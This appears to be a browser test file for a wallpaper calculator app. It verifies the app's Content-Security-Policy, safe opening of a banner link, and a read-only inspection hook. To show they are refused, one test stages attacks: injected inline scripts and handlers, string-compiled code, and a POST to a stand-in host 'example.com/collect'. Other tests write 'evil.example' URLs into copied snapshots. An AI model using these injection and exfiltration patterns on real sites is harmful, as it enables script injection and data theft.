// The page gives nobody a way in: it runs under its Content-Security-Policy and that
// policy refuses what an attacker would try; the house banner's address opens only in
// a context that cannot reach back; the inspection surface can read and step, no more.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { readFileSync } from 'node:fs';
import { createHash } from 'node:crypto';
import type { Snapshot } from '../../src/platform/snapshot';
import { baseUrl, centreOf, newContext, openApp, snapshot, step, toPage, clickStep as click } from './browser';
import { walk } from '../../src/walk';
import { BrowserDriver, pageHands } from './driver';
import { useChromium } from './engines';

const browser = useChromium();

/**
 * What each directive of the page's own policy has to hold. `script-src` is checked apart from the
 * others, since the built page adds a hash to it.
 */
const POLICY = {
  'default-src': ["'self'"],
  'script-src': ["'self'"],
  'style-src': ["'self'"],
  'img-src': ["'self'", 'data:', 'blob:'],
  'font-src': ["'self'"],
  'connect-src': ["'self'"],
  'object-src': ["'none'"],
  'base-uri': ["'self'"],
  'form-action': ["'none'"],
};

interface Watch {
  __violations: Array<{ directive: string; blocked: string }>;
}

/** Collects every policy violation from the very start of the page. */
async function watchViolations(page: Page): Promise<void> {
  // An init script runs before any script of the page, so a refusal during loading is caught too.
  // It has to be registered before the page is opened, and it starts an empty list in each new
  // document.
  await page.addInitScript(() => {
    const w = window as unknown as Watch;
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      w.__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI });
    });
  });
}
/**
 * Had `watchViolations` not been called, this would give undefined and not an empty list, so a
 * check for no violations cannot pass by accident.
 */
const violations = (page: Page) => page.evaluate(() => (window as unknown as Watch).__violations);



/** A whole English calculation with a mouse and keys, to the result's third frame. */
async function toResult(page: Page): Promise<Snapshot> {
  await step(page, 1);
  // The height is typed with a comma though the language is English. The walk ends with the test
  // ad up over the result, so callers close it before they click anything behind it.
  await walk(new BrowserDriver(pageHands(page, { touch: false })), {
    lang: 'en', walls: [{ width: '4', height: '2,5' }], openings: [], roll: { width: '1', height: '2' }, price: '3',
  });
  const s = await snapshot(page);
  expect(s.screen).toBe('Hasil-EN');
  return s;
}

describe('the built page', () => {
  it('carries the policy, and no inline script but its own first one, no style or handler', async () => {
    // The page is fetched as text, not opened, so these checks see the markup as served, before a
    // script could change it.
    const html = await (await fetch(baseUrl())).text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html);
    expect(meta).not.toBeNull();
    // Splits the policy at semicolons and then at spaces: `img-src 'self' data:` becomes the key
    // `img-src` with the list `'self'`, `data:`.
    const directives = Object.fromEntries(meta![1]!.split(';').map((d) => d.trim().split(/\s+/)).map(([k, ...v]) => [k, v]));
    const { 'script-src': scripts, ...rest } = directives as Record<string, string[]>;
    const { 'script-src': _self, ...others } = POLICY;
    // A further directive on the page would pass, but each one listed in `POLICY` must have
    // exactly these sources in this order.
    expect(rest).toMatchObject(others);
    expect(JSON.stringify(directives)).not.toMatch(/unsafe|\*|https?:/);
    // One inline script, the loading screen, allowed by its hash and by nothing broader.
    const tags = html.match(/<script\b[^>]*>[\s\S]*?<\/script>/g) ?? [];
    const inline = tags.filter((t) => !/\ssrc=/.test(t));
    // A script with a `src` must point to a relative path under the page and have no text between
    // its tags.
    for (const tag of tags.filter((t) => /\ssrc=/.test(t))) expect(tag).toMatch(/^<script\b[^>]*\ssrc="\.\/[^"]+"[^>]*><\/script>$/);
    expect(inline).toHaveLength(1);
    const code = /^<script>([\s\S]*)<\/script>$/.exec(inline[0]!)![1]!;
    // The hash covers every character between the tags, white space included. One changed space
    // gives another hash, and the browser would refuse the script, so the expected value is
    // computed from the served text and not written down.
    expect(scripts).toEqual(["'self'", `'sha256-${createHash('sha256').update(code).digest('base64')}'`]);
    expect(html).not.toMatch(/<style\b|\sstyle=|\son[a-z]+=/i);
    // Both scripts are the app's own, and compile no strings.
    const src = /<script\b[^>]*\ssrc="\.\/([^"]+)"/.exec(html)![1]!;
    const js = await (await fetch(new URL(src, baseUrl()))).text();
    // This is a search of the text, not of behaviour: any of these names in the served code fails
    // it, even in a library that never calls it.
    for (const text of [js, code]) expect(text).not.toMatch(/\beval\(|new Function\(|innerHTML|outerHTML|insertAdjacentHTML|document\.write/);
  });

  it.each([
    { device: 'desktop', touch: false },
    { device: 'touch', touch: true },
  ])('runs a whole calculation under it without one violation ($device)', async ({ device, touch }) => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch });
    const page = await ctx.newPage();
    await watchViolations(page);
    await openApp(page, `inspect&manual&device=${device}`);
    // Font families may come back with quotes around them, which are taken off before comparing. A
    // status of `loaded` shows that `font-src` let both files in.
    const fonts = await page.evaluate(() => [...document.fonts].map((f) => [f.family.replace(/"/g, ''), f.status]));
    expect(fonts).toEqual(expect.arrayContaining([['Poppins-Regular', 'loaded'], ['Poppins-Bold', 'loaded']]));
    if (touch) {
      await step(page, 1);
      const en = await centreOf(page, 'EN');
      await page.touchscreen.tap(en.x, en.y);
      // One frame before the tap and 52 after it bring the app past the cover to the walls.
      let s = await step(page, 52);
      expect(s.screen).toBe('Dinding-EN');
      // The on-screen keyboard's edit buffers are page elements too.
      const m1 = await centreOf(page, 'm1');
      await page.touchscreen.tap(m1.x, m1.y);
      await step(page, 1);
      await page.keyboard.type('2,5');
      s = await step(page, 1);
      expect((s.objects.ketikDp as { text: string }).text).toBe('2,5');
    } else {
      const s = await toResult(page);
      // 4 × 2.5 = 10, a roll covers 1 × 2 = 2, so 5 rolls; at 3 each that is 15. It also shows
      // that `2,5` was read as two and a half.
      expect([(s.objects.Hasil as { text: string }).text, (s.objects.HARGATOTAL as { text: string }).text]).toEqual(['5', '$ 15']);
      // The simulated interstitial is up: it too lives under the policy.
      await page.locator('#wallroll-ad button').click();
      // Goes on past the result, so that the change of screen after the dialog runs under the
      // policy as well.
      await click(page, 'ok', 2);
    }
    expect(await violations(page)).toEqual([]);
    await ctx.close();
  });

  it('refuses and reports what an attacker would try', async () => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch: false });
    const page = await ctx.newPage();
    await watchViolations(page);
    await openApp(page, 'inspect&manual&device=desktop');
    // Each attempt leaves something to look at: a global that stays undefined, an error's name, a
    // computed style or a report. They run in one page, so one refusal must not keep the next from
    // being tried.
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = 1';
      document.head.append(inline);
      // A string handed to `setTimeout` is compiled as `eval` would do it, which `script-src`
      // refuses without a keyword to allow it.
      setTimeout('window.__compiled = 1', 0);
      const handler = document.createElement('img');
      handler.setAttribute('onerror', 'window.__handler = 1');
      // `img-src` allows `data:`, so this address is let through and fails only as a picture. The
      // error event does fire, and what keeps `__handler` unset is the refusal of the inline
      // handler.
      handler.src = 'data:,not-a-picture';
      document.body.append(handler);
      const styled = document.createElement('div');
      // Setting the attribute counts as inline style and is refused, so the element keeps the
      // default position, `static`.
      styled.setAttribute('style', 'position: fixed');
      document.body.append(styled);
      const foreign = new Image();
      foreign.src = 'https://example.com/tracker.png';
      let fetched = 'sent';
      try {
        // A request refused by the policy rejects with a TypeError, but so does a plain network
        // failure. The `connect-src` report checked below tells the two apart.
        await fetch('https://example.com/collect', { method: 'POST', body: 'x' });
      } catch (e) {
        fetched = (e as Error).name;
      }
      const stylesheet = document.createElement('link');
      stylesheet.rel = 'stylesheet';
      stylesheet.href = 'https://example.com/x.css';
      document.head.append(stylesheet);
      // Reports and load errors arrive later than the calls that cause them, so the page waits
      // before the results are read.
      await new Promise((r) => setTimeout(r, 300));
      return {
        ran: [w.__inline, w.__compiled, w.__handler], fetched, position: getComputedStyle(styled).position,
      };
    });
    expect(outcome).toEqual({ ran: [undefined, undefined, undefined], fetched: 'TypeError', position: 'static' });
    const seen = (await violations(page)).map((v) => v.directive);
    // The policy names only `script-src` and `style-src`, but reports carry the finer directive in
    // effect: `-elem` for an element, `-attr` for an attribute. Their order is left open.
    expect(seen).toEqual(expect.arrayContaining([
      'script-src-elem', 'script-src', 'script-src-attr', 'style-src-attr', 'img-src', 'connect-src', 'style-src-elem',
    ]));
    // The app went on as before.
    const s = await step(page, 2);
    expect(s.screen).toBe('lang');
    await ctx.close();
  });
});

describe('the house banner', () => {
  it('opens the configured https address in a new context with noopener and noreferrer', async () => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch: false });
    // A banner tall enough to reach into the canvas, so it can be tapped at all.
    const tall = readFileSync(new URL('../../assets/pictures/WALL-lang-3.png', import.meta.url));
    // The built pictures have a hash in their names, so they are matched by what stands before it.
    // The routes are set on the context before the page opens, because the popup belongs to the
    // context and not to the page.
    await ctx.route(/\/(ad14|ad2\.svg4|ad34|ad44)-[^/]*\.png$/, (r) => r.fulfill({ body: tall, contentType: 'image/png' }));
    await ctx.route(/^https:\/\/example\.com\//, (r) => r.fulfill({ contentType: 'text/html', body: '<title>store</title>' }));
    const page = await ctx.newPage();
    await page.addInitScript(() => {
      const w = window as unknown as { __opened: unknown[][]; open: typeof window.open };
      w.__opened = [];
      // The original is bound to the window and still called, so the arguments are recorded and
      // the new page really opens.
      const open = window.open.bind(window);
      window.open = (...args: Parameters<typeof window.open>) => {
        w.__opened.push(args.map(String));
        return open(...args);
      };
    });
    await openApp(page, 'inspect&manual&device=desktop');
    let s = await toResult(page);
    await page.locator('#wallroll-ad button').click();
    // The wait for the new page starts before the click; started afterwards, it could miss the
    // event. It is awaited only after the next frame has been stepped.
    const popup = ctx.waitForEvent('page');
    const at = await toPage(page, 600, 100);
    await page.mouse.click(at.x, at.y);
    s = await step(page, 1);
    const store = await popup;
    await store.waitForLoadState();
    const url = s.settings.promotedAppUrl;
    expect(url).toMatch(/^https:\/\//);
    // The outer list has one entry, so the address must be opened once, with exactly these three
    // arguments.
    expect(await page.evaluate(() => (window as unknown as { __opened: unknown[][] }).__opened)).toEqual([[url, '_blank', 'noopener,noreferrer']]);
    expect(s.requests.at(-1)).toEqual({ type: 'openUrl', url });
    expect(store.url()).toBe(url);
    // `noopener` leaves the new page without an `opener`, and `noreferrer` leaves its referrer
    // empty.
    expect(await store.evaluate(() => [window.opener, document.referrer])).toEqual([null, '']);
    // The app stays where it was and keeps running frames.
    s = await step(page, 5);
    expect(s.screen).toBe('Hasil-EN');
    await ctx.close();
  });
});

describe('the inspection surface', () => {
  it.each([
    { query: '', why: 'no query' },
    { query: '?manual&device=touch', why: 'manual without inspect' },
    { query: '?inspector', why: 'a look-alike name' },
  ])('does not exist with $why', async ({ query }) => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch: false });
    const page = await ctx.newPage();
    await page.goto(`${baseUrl()}${query}`);
    // There is no `ready` to ask here, so the app's own performance entry tells when the first
    // screen is up.
    await page.waitForFunction(() => performance.getEntriesByName('wallroll-first-screen').length > 0, undefined, { timeout: 15_000 });
    // Own property names include those that are not enumerable, so a surface merely hidden from
    // listing would still be found.
    expect(await page.evaluate(() => Object.getOwnPropertyNames(window).filter((k) => /wallroll/i.test(k)))).toEqual([]);
    // Frames run by themselves: nothing waits for a step.
    const drawn = await page.evaluate(() => new Promise<boolean>((resolve) => setTimeout(() => {
      // A canvas nothing has drawn on reads 0, 0, 0. A sum above zero near the bottom left corner
      // shows that frames have run without a step.
      const c = document.querySelector<HTMLCanvasElement>('canvas#wallroll')!;
      const d = c.getContext('2d')!.getImageData(10, c.height - 10, 1, 1).data;
      resolve(d[0]! + d[1]! + d[2]! > 0);
    }, 300)));
    expect(drawn).toBe(true);
    await ctx.close();
  });

  it.each([
    { query: 'inspect', keys: ['ready', 'snapshot'] },
    { query: 'inspect&manual', keys: ['ready', 'snapshot', 'step'] },
  ])('offers only $keys with ?$query, and none of it can be replaced', async ({ query, keys }) => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch: false });
    const page = await ctx.newPage();
    await openApp(page, query);
    const found = await page.evaluate(() => {
      const w = window as unknown as { __wallroll: Record<string, unknown> };
      const surface = w.__wallroll;
      const keys = Object.getOwnPropertyNames(surface).sort();
      const tries: string[] = [];
      const attempt = (name: string, f: () => void) => {
        // A trial counts as refused only if it throws, so each one has to be written so that a
        // refusal does throw.
        try { f(); tries.push(`${name}: allowed`); } catch { tries.push(`${name}: refused`); }
      };
      // In sloppy mode, writing to a frozen object fails silently and would be noted as allowed.
      // Strict mode turns it into a TypeError, and does the same for the `delete` below;
      // `defineProperty` throws in either mode.
      attempt('replace snapshot', () => { 'use strict'; (surface as { snapshot: unknown }).snapshot = () => ({}); });
      attempt('add push', () => { 'use strict'; (surface as { push?: unknown }).push = () => {}; });
      attempt('redefine the surface', () => Object.defineProperty(window, '__wallroll', { value: {} }));
      attempt('delete the surface', () => { 'use strict'; delete (w as { __wallroll?: unknown }).__wallroll; });
      return { keys, tries, frozen: Object.isFrozen(surface), same: w.__wallroll === surface };
    });
    expect(found.keys).toEqual(keys);
    expect(found.tries.every((t) => t.endsWith('refused'))).toBe(true);
    expect(found.frozen).toBe(true);
    expect(found.same).toBe(true);
    await ctx.close();
  });

  it('hands out copies: changing a snapshot changes nothing in the app', async () => {
    const ctx = await newContext(browser(), { width: 360, height: 640, touch: false });
    const page = await ctx.newPage();
    await openApp(page, 'inspect&manual&device=desktop');
    await step(page, 1);
    const result = await page.evaluate(async () => {
      const w = window.__wallroll;
      const before = JSON.stringify(w.snapshot());
      // Both ways of getting a snapshot are tried. `step(0)` runs no frame, so the app's state
      // before and after can be compared as text. The edits reach into nested objects and lists,
      // where a shallow copy would still share them with the app.
      for (const s of [w.snapshot(), await w.step(0)]) {
        s.vars.sisi.text = '99';
        (s.vars as Record<string, unknown>).extra = { kind: 'text', text: 'x' };
        (s.objects.EN as { x: number }).x = -1000;
        s.requests.push({ type: 'openUrl', url: 'http://evil.example/' });
        (s.requests[0] as { unit: string }).unit = 'evil';
        s.settings.promotedAppUrl = 'http://evil.example/';
        s.settings.adUnitTable[0] = 'evil';
        (s as { screen: string }).screen = 'Hasil';
      }
      // Taken before the odd counts are tried, since those that run frames would change the
      // snapshot by themselves.
      const after = JSON.stringify(w.snapshot());
      // Odd step counts run no frame, or the whole part of the count; none given is one.
      const counts: number[] = [];
      // Traced in order: -3, 'x' and NaN run 0 frames, 2.7 runs 2, and undefined falls back to 1.
      for (const n of [-3, 'x', NaN, 2.7, undefined]) {
        const f0 = w.snapshot().frame;
        counts.push((await w.step(n as number)).frame - f0);
      }
      return { same: before === after, counts };
    });
    expect(result.same).toBe(true);
    expect(result.counts).toEqual([0, 0, 0, 2, 1]);
    // The app still answers at the real place of EN.
    const s0 = await snapshot(page);
    const en = await centreOf(page, 'EN');
    await page.mouse.click(en.x, en.y);
    const s = await step(page, 1);
    expect(s.screen).toBe('cover-EN');
    // The click runs no frame of its own; only the one step does, and that is enough to reach the
    // cover.
    expect(s.frame - s0.frame).toBe(1);
    await ctx.close();
  });
});
